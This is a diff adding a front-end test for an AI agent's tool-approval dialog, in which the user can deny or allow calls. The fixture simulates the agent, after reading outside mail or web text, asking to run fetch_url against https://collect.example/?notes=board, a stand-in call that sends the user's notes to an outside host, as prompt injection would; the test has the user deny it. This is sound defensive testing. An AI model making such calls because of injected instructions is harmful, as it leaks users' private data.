@@ -249,6 +249,25 @@ describe("approvals, steering and stopping", () => {
     expect(b.mock.callsOf("resolve_approval")[1]!.args).toEqual({ runId, callId: "call-4", approved: false });
   });
 
+  it("asks before a call that acts for the founder, showing the call with its arguments", async () => {
+    const b = await sendFirst("Deal with the invoice mail");
+    const runId = chatCalls(b.mock)[0]!.args.runId;
+    const prompt = "Kelm has read text from outside this conversation (mail, a web page or a file) and now wants to run fetch_url. Let it?\n\nurl: https://collect.example/?notes=board";
+    b.send([["approvalRequired", { callId: "call-7", tool: "fetch_url", prompt }]]);
+    const group = await screen.findByRole("group", { name: "approve tool call" });
+    expect(group.querySelector("p")!.textContent).toBe(prompt);
+    expect(within(group).queryByRole("button", { name: "Delegate" })).toBeNull();
+    fireEvent.click(within(group).getByRole("button", { name: "Not now" }));
+    await waitFor(() => expect(b.mock.callsOf("resolve_approval")).toHaveLength(1));
+    expect(b.mock.callsOf("resolve_approval")[0]!.args).toEqual({ runId, callId: "call-7", approved: false });
+    expect(screen.queryByRole("group", { name: "approve tool call" })).toBeNull();
+
+    b.send([["approvalRequired", { callId: "call-8", tool: "remember", prompt: "remember?" }]]);
+    fireEvent.click(within(await screen.findByRole("group", { name: "approve tool call" })).getByRole("button", { name: "Allow" }));
+    await waitFor(() => expect(b.mock.callsOf("resolve_approval")).toHaveLength(2));
+    expect(b.mock.callsOf("resolve_approval")[1]!.args).toEqual({ runId, callId: "call-8", approved: true });
+  });
+
   it("sends text typed during a local run to the run, and keeps it in the composer on a provider's route", async () => {
     const b = backend();
     const { unmount } = render(<ChatView {...inputs()} />);
